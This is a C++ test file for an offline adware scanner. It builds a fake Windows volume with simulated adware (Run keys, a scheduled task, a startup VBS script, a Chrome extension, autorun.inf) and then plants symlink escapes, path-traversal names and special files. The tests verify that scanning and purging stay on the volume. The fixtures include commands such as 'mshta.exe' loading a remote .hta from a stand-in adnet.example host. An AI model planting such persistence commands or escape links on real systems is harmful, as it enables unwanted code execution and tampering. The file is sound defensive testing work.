// A hostile volume: links, names and registry values planted to lead the
// scan and the purge off the scanned system. Each case builds a volume with
// real findings and a trap beside them, next to a "host" folder that holds
// the same findings outside the volume. A full scan and a purge of every
// finding must leave the host byte for byte as it was, and still find and
// remove the real findings beside the trap.

#include "AdwareScanner.h"
#include "platform/offline/OfflinePlatform.h"
#include "support/TempDir.h"
#include "text/Files.h"
#include "text/ReadFile.h"
#include "volume/VolumeBuilder.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <algorithm>
#include <chrono>
#include <functional>
#include <map>

using namespace orvane;
using namespace orvane::testing;
namespace fs = std::filesystem;

namespace {

// These strings are built from one another, and the case tables further down are built from them.
// Objects in one file are initialised from top to bottom, so a string must stay above whatever
// uses it.
const std::string kProfile = "C:\\Users\\kim";
const std::string kStartup = kProfile + "\\AppData\\Roaming\\Microsoft\\Windows\\Start Menu\\Programs\\Startup";
const std::string kChrome = kProfile + "\\AppData\\Local\\Google\\Chrome\\User Data\\Default";
const std::string kExt = kChrome + "\\Extensions\\ghbmnnjooekpmoecnnnilnnbdlolhkhi\\1.0.0_0";
// Carries no root, so the same path can be put under both HKCU and HKLM.
const std::string kRun = "Software\\Microsoft\\Windows\\CurrentVersion\\Run";
const std::string kShellFolders = "HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Explorer\\User Shell Folders";

// One of each kind of finding the purge acts on.
Json findings_description() {
    // The tests look for these findings by pieces of their text, such as PopUser, AdPopHelper or
    // Coupon Saver, so a name changed here must change in the case tables too. The notes.txt entry
    // is no finding: it gives the Program Files comparison a file that has to survive the purge.
    return Json{
        {"user", "kim"},
        {"registry",
         {{"HKCU\\" + kRun, {{"PopUser", "cmd.exe /c start https://pop.adnet.example/u"}}},
          {"HKLM\\" + kRun, {{"PopMachine", "mshta.exe https://pop.adnet.example/m"}}}}},
        {"tasks", Json::array({Json{{"name", "AdPopHelper"},
                                    {"path", "\\"},
                                    {"command", "C:\\Windows\\System32\\mshta.exe"},
                                    {"arguments", "https://ads.adnet.example/pop.hta"}}})},
        {"links", Json::array({Json{{"path", kProfile + "\\Desktop\\Google Chrome.lnk"},
                                    {"target", "C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe"},
                                    {"arguments", "https://start.adnet.example/?src=desktop"}}})},
        {"files",
         Json::array(
             {Json{{"path", kStartup + "\\adlaunch.vbs"},
                   {"text", "Set s = CreateObject(\"WScript.Shell\")\r\ns.Run \"https://pop.adnet.example/\"\r\n"}},
              Json{{"path", kExt + "\\manifest.json"}, {"text", "{\"name\": \"Coupon Saver\", \"version\": \"1.0\"}"}},
              Json{{"path", kExt + "\\background.js"},
                   {"text", "chrome.tabs.create({url: 'https://deals.adnet.example/?sdid=42'});\n"}},
              Json{{"path", kChrome + "\\Preferences"},
                   {"text",
                    "{\"profile\":{\"content_settings\":{\"exceptions\":{\"notifications\":{\"https://"
                    "push.adnet.example:443,*\":{\"setting\":1}}}}}}"}},
              Json{{"path", "C:\\autorun.inf"}, {"text", "[autorun]\r\nopen=setup\\popup_installer.exe\r\n"}},
              Json{{"path", "C:\\Program Files\\keep\\notes.txt"}, {"text", "a program's own file"}}})}};
}

// Every entry below `root`, links not followed: kind, mode, content or target.
std::map<std::string, std::string> snapshot(const fs::path& root) {
    std::map<std::string, std::string> out;
    // With an error code the walk does not throw: a root that does not exist gives an empty map.
    std::error_code ec;
    for (fs::recursive_directory_iterator it(root, fs::directory_options::none, ec), end; !ec && it != end;
         it.increment(ec)) {
        const auto& p = it->path();
        // lstat describes a link itself, where stat would describe the file it names.
        struct stat st {};
        if (::lstat(p.c_str(), &st) != 0) continue;
        // The mode holds the file type as well as the permissions, so a file that turns into a
        // link or has its permissions changed shows up as a difference. A regular file with mode
        // 0644 and the text "ab" is stored as "33188:ab"; a folder has nothing after the colon.
        std::string what = std::to_string(st.st_mode) + ":";
        if (S_ISLNK(st.st_mode))
            what += fs::read_symlink(p).string();
        else if (S_ISREG(st.st_mode))
            what += orvane::testing::read_file(p);
        out[fs::relative(p, root).string()] = what;
    }
    return out;
}

// Owns one temporary folder with two trees built from the same description: vol, which the scanner
// is given, and host, which it is not. Since both begin with the same findings, a finding taken
// out of vol by a trap can only turn up again by way of host.
struct Hostile {
    explicit Hostile(const Json& extra = Json::object()) {
        Json d = findings_description();
        // Merges the extra description into the standard one. Array entries are appended, so one
        // extra file makes seven beside the standard six. Object members are set by key, so an
        // extra registry key that is already described replaces its whole set of values.
        for (const auto& [key, value] : extra.items()) {
            if (value.is_array())
                for (const auto& v : value) d[key].push_back(v);
            else
                for (const auto& [k, v] : value.items()) d[key][k] = v;
        }
        volume::build(d, vol());
        volume::build(d, host());
    }
    fs::path vol() const { return tmp.path() / "vol"; }
    fs::path host() const { return tmp.path() / "host"; }
    fs::path on_vol(const std::string& windows) const {
        // Drops the three characters of "C:\" and turns the separators round: C:\Users\kim becomes
        // Users/kim below vol. The drive letter is not checked, links are not resolved, and a
        // string shorter than three characters throws.
        std::string rel = windows.substr(3);
        std::replace(rel.begin(), rel.end(), '\\', '/');
        return vol() / rel;
    }
    fs::path on_host(const std::string& windows) const {
        // The same mapping for the other tree, so a trap can point at the exact counterpart of a
        // path on the volume.
        std::string rel = windows.substr(3);
        std::replace(rel.begin(), rel.end(), '\\', '/');
        return host() / rel;
    }
    // Replaces a folder or file of the volume by a link to `target`.
    void link_over(const std::string& windows, const fs::path& target) const {
        // The name has to be free before a link can be created there. remove_all deletes a link
        // without following it, so calling this on something already linked leaves the target
        // alone.
        fs::remove_all(on_vol(windows));
        fs::create_symlink(target, on_vol(windows));
    }

    std::unique_ptr<AdwareScanner> scanner(std::vector<std::string>& logs) const {
        OfflineConfig c;
        c.volume = vol();
        c.user = "kim";
        // The callback keeps a reference to the caller's vector, so logs must outlive the scanner.
        // The tests declare logs first for that reason: locals are destroyed in reverse order.
        return std::make_unique<AdwareScanner>([&logs](const std::string& m) { logs.push_back(m); },
                                               std::make_shared<OfflinePlatform>(c));
    }

    // Public because some traps build a third tree, "scratch", beside vol and host.
    TempDir tmp;
};

std::vector<std::string> names_of(const ThreatList& list) {
    std::vector<std::string> out;
    // Joins three fields into one string, so a search can match the category, the name or the
    // location. The command is left out: text that appears only there is not found.
    for (const auto& t : list) out.push_back(t.category + " | " + t.name + " | " + t.location);
    return out;
}

bool any_contains(const std::vector<std::string>& names, const std::string& part) {
    // Plain substring search, case-sensitive. An empty list contains nothing, whatever is asked
    // for.
    return std::any_of(names.begin(), names.end(),
                       [&](const std::string& n) { return n.find(part) != std::string::npos; });
}

struct TrapCase {
    const char* name;
    Json extra;                                 // added to the volume's description
    std::function<void(const Hostile&)> plant;  // the trap
    std::vector<std::string> still_found;       // real findings beside it
    std::vector<std::string> never_found;       // what only the trap could yield
    // Rows may leave this out; an empty string means that no log line is checked.
    std::string logged = {};                    // a log line that says what was skipped
};

class Containment : public ::testing::TestWithParam<TrapCase> {};

TEST_P(Containment, ScanAndPurgeStayOnTheVolume) {
    const TrapCase& c = GetParam();
    Hostile h(c.extra);
    // The trap is planted before the snapshots are taken, because a trap may write to the host
    // itself, as the one for a linked Preferences file does. Taken earlier, the snapshot would
    // blame the purge for that change.
    c.plant(h);
    const auto host_before = snapshot(h.host());
    const auto program_files_before = snapshot(h.on_vol("C:\\Program Files"));

    std::vector<std::string> logs;
    auto scanner = h.scanner(logs);
    const ThreatList found = scanner->scan_all(DriveList{"C:\\"});
    const auto names = names_of(found);
    for (const auto& want : c.still_found) EXPECT_TRUE(any_contains(names, want)) << "missing: " << want;
    for (const auto& bad : c.never_found) EXPECT_FALSE(any_contains(names, bad)) << "found through the trap: " << bad;
    // Holds for all rows, not just for the one whose log has to mention Z:. No finding may carry
    // that drive in its category, name or location.
    for (const auto& n : names) EXPECT_EQ(n.find("Z:"), std::string::npos) << n;
    if (!c.logged.empty()) {
        EXPECT_TRUE(any_contains(logs, c.logged)) << "no log line names " << c.logged;
    }

    // The complete list is purged, so anything wrongly found through the trap would be acted on as
    // well and show up in the host comparison.
    const auto [count, lines] = scanner->clean_threats(found);
    EXPECT_EQ(snapshot(h.host()), host_before) << "the purge changed files outside the volume";
    EXPECT_EQ(snapshot(h.on_vol("C:\\Program Files")), program_files_before);

    // A second scan proves the removal from the volume's own state, not from what the purge
    // reports.
    const auto after = names_of(scanner->scan_all(DriveList{"C:\\"}));
    for (const auto& want : c.still_found) EXPECT_FALSE(any_contains(after, want)) << "not removed: " << want;
    // Compared once more because the second scan has run since, and scanning must not write to the
    // host either.
    EXPECT_EQ(snapshot(h.host()), host_before);
}

// Link targets: absolute into the host, or relative, climbing out.
fs::path climb_out(const Hostile& h, const std::string& windows_folder, const std::string& host_windows) {
    // A relative link is resolved from the folder that holds it, so the path is measured from the
    // parent of the link's own place. For kStartup that parent lies nine folders below the
    // temporary folder, counting vol, so the result is nine ".." steps followed by host/Users/kim
    // and the rest.
    const fs::path from = h.on_vol(windows_folder).parent_path();
    return fs::relative(h.on_host(host_windows), from);
}

// ctest lists each case by its name, not by the bytes of its record.
void PrintTo(const TrapCase& c, std::ostream* os) { *os << c.name; }

// The rows follow the field order of TrapCase, and the lambdas run only when a test calls plant.
// What a row lists as never found is still present in the host: with Extensions linked out, Coupon
// Saver exists only there, while the Run values and the Startup script remain on the volume.
const TrapCase kTraps[] = {
    {"ExtensionsFolderLinkedOut",
     {},
     [](const Hostile& h) { h.link_over(kChrome + "\\Extensions", h.on_host(kChrome + "\\Extensions")); },
     {"PopUser", "adlaunch.vbs", "push.adnet.example"},
     {"Coupon Saver"}},
    {"StartupFolderRelativeLinkClimbsOut",
     {},
     [](const Hostile& h) { h.link_over(kStartup, climb_out(h, kStartup, kStartup)); },
     {"PopUser", "Coupon Saver"},
     {"adlaunch.vbs"}},
    {"TasksFolderLinkedOut",
     {},
     [](const Hostile& h) { h.link_over("C:\\Windows\\System32\\Tasks", h.on_host("C:\\Windows\\System32\\Tasks")); },
     {"PopUser", "adlaunch.vbs"},
     {"AdPopHelper"}},
    {"UserHiveLinkedOut",
     {},
     [](const Hostile& h) { h.link_over(kProfile + "\\NTUSER.DAT", h.on_host(kProfile + "\\NTUSER.DAT")); },
     {"PopMachine", "AdPopHelper", "Coupon Saver"},
     {"PopUser"}},
    {"SoftwareHiveLinkedOut",
     {},
     [](const Hostile& h) {
         // Only the machine hive is replaced, so PopMachine is left in the host alone, while
         // PopUser can still be read from the user's own hive.
         h.link_over("C:\\Windows\\System32\\config\\SOFTWARE", h.on_host("C:\\Windows\\System32\\config\\SOFTWARE"));
     },
     {"PopUser", "adlaunch.vbs"},
     {"PopMachine"}},
    {"ProfileFolderLinkedOut",
     {},
     [](const Hostile& h) { h.link_over(kProfile, h.on_host(kProfile)); },
     {"PopMachine", "AdPopHelper", "autorun.inf"},
     {"PopUser", "adlaunch.vbs", "Coupon Saver", "push.adnet.example", "Google Chrome.lnk"}},
    {"DesktopShellFolderNamesZ",
     {},
     [](const Hostile& h) {
         // The volume's own registry data, no link: Desktop set to the host.
         volume::build(Json{{"user", "kim"},
                            {"registry",
                             {{kShellFolders,
                               {{"Desktop", windows_path_of_local(h.on_host(kProfile + "\\Desktop"))},
                                {"Startup", windows_path_of_local(h.on_host(kStartup))}}}}}},
                       h.tmp.path() / "scratch");
         // The new hive replaces the old one whole, and its description holds nothing but the
         // shell folders. PopUser is gone from the volume with it, which is why this row expects
         // PopMachine instead.
         fs::copy_file(h.tmp.path() / "scratch" / "Users" / "kim" / "NTUSER.DAT", h.on_vol(kProfile + "\\NTUSER.DAT"),
                       fs::copy_options::overwrite_existing);
     },
     {"PopMachine", "Coupon Saver"},
     {"Google Chrome.lnk", "adlaunch.vbs"},
     "Z:"},
    {"DesktopShellFolderNamesAnUnknownDrive",
     {},
     [](const Hostile& h) {
         // Only Desktop is redirected here. Startup keeps its usual place, so adlaunch.vbs is
         // expected to be found, unlike in the row before.
         volume::build(Json{{"user", "kim"}, {"registry", {{kShellFolders, {{"Desktop", "Q:\\Desktop"}}}}}},
                       h.tmp.path() / "scratch");
         fs::copy_file(h.tmp.path() / "scratch" / "Users" / "kim" / "NTUSER.DAT", h.on_vol(kProfile + "\\NTUSER.DAT"),
                       fs::copy_options::overwrite_existing);
     },
     {"PopMachine", "adlaunch.vbs"},
     {"Google Chrome.lnk"},
     "Q:\\Desktop"},
    {"FolderNameHoldingBackslashesAndDots",
     {},
     [](const Hostile& h) {
         // Legal on Linux, impossible on Windows: it must never read as
         // "..\..\" steps that reach C:\Program Files.
         const fs::path ext = h.on_vol(kChrome + "\\Extensions");
         const fs::path evil = ext / "..\\..\\..\\..\\..\\..\\..\\..\\..\\..\\Program Files" / "1.0_0";
         fs::create_directories(evil);
         orvane::testing::write_file(evil / "bg.js", "window.open('https://pop.adnet.example/');\n");
     },
     {"Coupon Saver", "adlaunch.vbs"},
     {"Program Files"}},
    // A profile file linked to the host's, which holds a hijacked start
    // page: nothing of it is read, and the purge edits neither file.
    {"PreferencesLinkedToAHostFile",
     {},
     [](const Hostile& h) {
         // Gives the host file a start page that the volume never had, so search.adnet.example
         // among the findings could only have been read through the link.
         orvane::testing::write_file(h.on_host(kChrome + "\\Preferences"),
                                     R"({"homepage":"https://search.adnet.example/?sdid=1"})");
         h.link_over(kChrome + "\\Preferences", h.on_host(kChrome + "\\Preferences"));
     },
     {"PopUser", "adlaunch.vbs"},
     {"search.adnet.example"}},
    {"LinkInsideAnExtensionToTheHost",
     {},
     [](const Hostile& h) { fs::create_directory_symlink(h.host(), h.on_vol(kExt) / "escape"); },
     {"Coupon Saver", "PopUser"},
     {}},
    // The link itself is a file of the volume: reported by its own name and
    // moved away by the purge, while the host file it names stays as it was.
    {"StartupScriptLinkedToAHostFile",
     {},
     [](const Hostile& h) {
         fs::create_symlink(h.on_host(kStartup + "\\adlaunch.vbs"), h.on_vol(kStartup) / "other.vbs");
     },
     {"adlaunch.vbs", "시작 폴더: other.vbs"},
     {}},
};

// GoogleTest takes the returned text as the end of the test's name, so row names must be unique
// and made of letters, digits and underscores.
INSTANTIATE_TEST_SUITE_P(HostileVolume, Containment, ::testing::ValuesIn(kTraps),
                         [](const auto& info) { return std::string(info.param.name); });

// Links that stay on the volume are followed, as NTFS junctions appear under
// ntfs-3g ("Application Data" in a profile, for one).
TEST(ContainmentLinks, LinksThatStayInsideAreFollowedAndRemovedAsLinks) {
    Hostile h;
    const fs::path real_startup = h.on_vol("C:\\Users\\Public\\RealStartup");
    // The folder is moved before the link is made, since the link takes over its old name. rename
    // creates no parents, so the built volume must already have Users\Public.
    fs::rename(h.on_vol(kStartup), real_startup);
    // The target is relative to the folder that holds the link: seven ".." steps lead up to Users,
    // then Public/RealStartup follows. The path never leaves the volume.
    fs::create_symlink(fs::relative(real_startup, h.on_vol(kStartup).parent_path()), h.on_vol(kStartup));

    std::vector<std::string> logs;
    auto scanner = h.scanner(logs);
    const ThreatList found = scanner->scan_startup_folder();
    ASSERT_TRUE(any_contains(names_of(found), "adlaunch.vbs"));
    scanner->clean_threats(found);
    // The script is checked at its real place, so it must have been removed through the link,
    // while the folder link itself stays.
    EXPECT_FALSE(fs::exists(real_startup / "adlaunch.vbs"));
    EXPECT_TRUE(fs::is_symlink(h.on_vol(kStartup)));
}

// A link in the Startup folder that leaves the volume, dangles or loops is
// never read through, but it is what starts the program at log-on: it is
// reported by its own name with its target text, and the purge moves the
// link into quarantine, never touching what it names.
TEST(ContainmentLinks, StrayStartupLinksAreReportedAndQuarantinedAsLinks) {
    struct Row {
        const char* name;
        std::function<fs::path(const Hostile&)> target;
    };
    // Five targets that cannot be followed to a file on the volume. climb_out measures from the
    // parent of the path it is given, so the added "\x" makes it start in the Startup folder
    // itself, where the link will lie. loop.vbs names itself.
    const Row rows[] = {
        {"host.vbs", [](const Hostile& h) { return h.on_host(kStartup + "\\adlaunch.vbs"); }},
        {"climb.vbs", [](const Hostile& h) { return climb_out(h, kStartup + "\\x", kStartup + "\\adlaunch.vbs"); }},
        {"dangling.lnk", [](const Hostile& h) { return h.on_vol("C:\\Users\\kim\\gone\\payload.exe"); }},
        {"loop.vbs", [](const Hostile&) { return fs::path("loop.vbs"); }},
        {"device.cmd", [](const Hostile&) { return fs::path("/dev/zero"); }},
    };
    for (const auto& r : rows) {
        SCOPED_TRACE(r.name);
        // Each row gets fresh trees, so one stray link at a time lies beside adlaunch.vbs and the
        // earlier purge has no effect on the next row.
        Hostile h;
        const fs::path target = r.target(h);
        // Creating a link does not require its target to exist, so the dangling and looping rows
        // are planted in the same way as the others.
        fs::create_symlink(target, h.on_vol(kStartup) / r.name);
        const auto host_before = snapshot(h.host());
        std::vector<std::string> logs;
        auto scanner = h.scanner(logs);
        const ThreatList found = scanner->scan_startup_folder();
        const auto it = std::find_if(found.begin(), found.end(), [&](const ThreatItem& t) {
            return t.name == std::string("시작 폴더: ") + r.name;
        });
        ASSERT_NE(it, found.end());
        // The target has to be reported exactly as the link stores it, unresolved: for the loop
        // that is just "loop.vbs".
        EXPECT_EQ(it->command, target.string());
        EXPECT_EQ(it->location, kStartup + "\\" + r.name);
        EXPECT_EQ(it->raw_data["link_target"], target.string());
        // After the findings the folder always had, which keep their ids.
        EXPECT_EQ(found.front().name, "시작 폴더: adlaunch.vbs");
        EXPECT_EQ(found.front().item_id, "startup_1");

        // Only the stray link is purged, so exactly one outcome is expected although the scan also
        // found adlaunch.vbs.
        const PurgeOutcome outcome = scanner->purge({*it});
        ASSERT_EQ(outcome.items.size(), 1u);
        EXPECT_EQ(outcome.items[0].status, purge_status::kRemoved) << outcome.items[0].reason;
        // is_symlink looks at the link itself. exists would follow it, and a dangling link would
        // then count as gone while still in place.
        EXPECT_FALSE(fs::is_symlink(h.on_vol(kStartup) / r.name));
        EXPECT_EQ(snapshot(h.host()), host_before);
        // The quarantine holds the link as it was.
        bool kept = false;
        // An entry is recognised by being a link with the same target text. Its name in the
        // quarantine is not compared, so the test does not depend on how stored items are named.
        for (const auto& e : fs::directory_iterator(scanner->own_native(scanner->quarantine_dir())))
            kept = kept || (fs::is_symlink(e.symlink_status()) && fs::read_symlink(e.path()) == target);
        EXPECT_TRUE(kept);
        const auto again = names_of(scanner->scan_startup_folder());
        EXPECT_FALSE(any_contains(again, r.name));
    }
}

TEST(ContainmentLinks, ToNativeRefusesWhatLeavesTheVolume) {
    Hostile h;
    OfflineConfig c;
    c.volume = h.vol();
    c.user = "kim";
    OfflinePlatform p(c);
    fs::create_symlink(h.host(), h.on_vol("C:\\out"));
    // Needs two hops: the first target, out, is a name on the volume, and only following that one
    // leads to the host. Checking the first link alone would not show this.
    fs::create_symlink("out/Users", h.on_vol("C:\\chain"));
    fs::create_symlink("loop", h.on_vol("C:\\loop"));
    fs::create_symlink("/dev/zero", h.on_vol("C:\\zero"));

    struct Row {
        std::string path;
        bool absent;
    };
    const Row rows[] = {
        {"C:\\out", true},
        {"C:\\out\\Users\\kim\\NTUSER.DAT", true},
        {"C:\\chain\\kim", true},
        {"C:\\loop\\x", true},
        {"C:\\zero", true},
        {"Z:\\etc\\passwd", true},
        {"Q:\\anything", true},
        {"C:\\Users\\..\\..\\..\\Users\\kim\\NTUSER.DAT", false},  // ".." never climbs above C:\.
        {"C:\\USERS\\KIM\\ntuser.dat", false},
    };
    for (const auto& r : rows) {
        const fs::path got = p.to_native(r.path);
        if (r.absent) {
            EXPECT_TRUE(got.empty()) << r.path << " -> " << got;
        } else {
            // Rows that are not absent are all compared with this one file, so a new row of that
            // sort must name NTUSER.DAT too. canonical also resolves links in the temporary
            // folder's own path.
            EXPECT_EQ(got, fs::canonical(h.on_vol(kProfile + "\\NTUSER.DAT"))) << r.path;
        }
    }
}

// Special and oversized files where files are expected: the scan, trace and
// purge finish with every other finding intact.
struct SpecialCase {
    const char* name;
    std::string windows_path;  // replaced by the special file
    // Must not come from the replaced file: with the user hive replaced PopUser cannot be
    // expected, so that row names PopMachine.
    std::string still_found;   // a finding elsewhere
};

// The values index the name tables in PrintTo and special_case_name, so a new kind has to be added
// to both in the same position.
enum class Kind { Fifo, DevZeroLink, DeepNest, Huge };

void PrintTo(const SpecialCase& c, std::ostream* os) { *os << c.name; }
void PrintTo(Kind k, std::ostream* os) {
    static const char* const kNames[] = {"Fifo", "DevZeroLink", "DeepNest", "Huge"};
    *os << kNames[static_cast<int>(k)];
}

class SpecialFiles : public ::testing::TestWithParam<std::tuple<SpecialCase, Kind>> {};

TEST_P(SpecialFiles, AreSkippedWithoutBlocking) {
    const auto& [c, kind] = GetParam();
    // One more script that opens pop.adnet.example. PopUser and adlaunch.vbs name that host as
    // well, so the trace still has something to find when one of them is replaced.
    Hostile h(Json{{"files", Json::array({Json{{"path", kProfile + "\\AppData\\Local\\Temp\\pop_refresh.bat"},
                                               {"text", "start https://pop.adnet.example/\r\n"}}})}});
    const fs::path target = h.on_vol(c.windows_path);
    fs::create_directories(target.parent_path());
    // Makes the name free, since mkfifo and create_symlink fail on an existing path. Where the
    // place is a new zzz file there is nothing to remove, and that is no error.
    fs::remove(target);
    switch (kind) {
        // Opening a FIFO for reading normally waits until someone opens it for writing. Nobody
        // does here, so a plain open would hang.
        case Kind::Fifo: ASSERT_EQ(::mkfifo(target.c_str(), 0644), 0); break;
        // A device that never reaches its end, so reading until end of file would not finish.
        case Kind::DevZeroLink: fs::create_symlink("/dev/zero", target); break;
        case Kind::DeepNest:
            // Balanced brackets, 100000 levels deep: well-formed JSON on which a parser that calls
            // itself for each level could run out of stack.
            orvane::testing::write_file(target, std::string(100000, '[') + std::string(100000, ']'));
            break;
        case Kind::Huge: {
            orvane::testing::write_file(target, "{}");
            // One byte over the limit is the smallest size that exceeds it. The file grows from
            // two bytes, and the added part reads as zeros.
            fs::resize_file(target, text::kWholeFileLimit + 1);  // sparse: costs no disk
            break;
        }
    }

    std::vector<std::string> logs;
    auto scanner = h.scanner(logs);
    // Started after the set-up, so the limit covers the scan, the trace and the purge together. A
    // steady clock is not moved by changes to the system time.
    const auto started = std::chrono::steady_clock::now();
    const ThreatList found = scanner->scan_all(DriveList{"C:\\"});
    EXPECT_TRUE(any_contains(names_of(found), c.still_found));
    const ThreatList traced = scanner->trace_and_diagnose_url("https://pop.adnet.example/");
    EXPECT_FALSE(traced.empty());
    const auto [count, lines] = scanner->clean_threats(found);
    // Only some removal is required, as the number of findings depends on which file was replaced.
    EXPECT_GT(count, 0);
    EXPECT_LT(std::chrono::steady_clock::now() - started, std::chrono::seconds(30));
}

// The zzz entries are new files put among the normal ones; the others replace a file that the
// description had created.
const SpecialCase kSpecialPlaces[] = {
    {"ExtensionScript", kExt + "\\background.js", "adlaunch.vbs"},
    {"Manifest", kExt + "\\manifest.json", "adlaunch.vbs"},
    {"Preferences", kChrome + "\\Preferences", "Coupon Saver"},
    {"StartupBat", kStartup + "\\zzz.bat", "Coupon Saver"},
    {"TempBat", kProfile + "\\AppData\\Local\\Temp\\zzz.bat", "adlaunch.vbs"},
    {"Autorun", "C:\\autorun.inf", "adlaunch.vbs"},
    {"DesktopLink", kProfile + "\\Desktop\\zzz.lnk", "adlaunch.vbs"},
    {"TaskFile", "C:\\Windows\\System32\\Tasks\\zzz", "adlaunch.vbs"},
    {"UserHive", kProfile + "\\NTUSER.DAT", "PopMachine"},
};

std::string special_case_name(const ::testing::TestParamInfo<std::tuple<SpecialCase, Kind>>& info) {
    static const char* const kKinds[] = {"Fifo", "DevZeroLink", "DeepNest", "Huge"};
    // Joins place and kind, as in Manifest_Fifo, which keeps each combination's name unique.
    return std::string(std::get<0>(info.param).name) + "_" + kKinds[static_cast<int>(std::get<1>(info.param))];
}

// Pairs each of the nine places with each of the four kinds, which makes 36 tests.
INSTANTIATE_TEST_SUITE_P(HostileVolume, SpecialFiles,
                         ::testing::Combine(::testing::ValuesIn(kSpecialPlaces),
                                            ::testing::Values(Kind::Fifo, Kind::DevZeroLink, Kind::DeepNest,
                                                              Kind::Huge)),
                         special_case_name);

}  // namespace
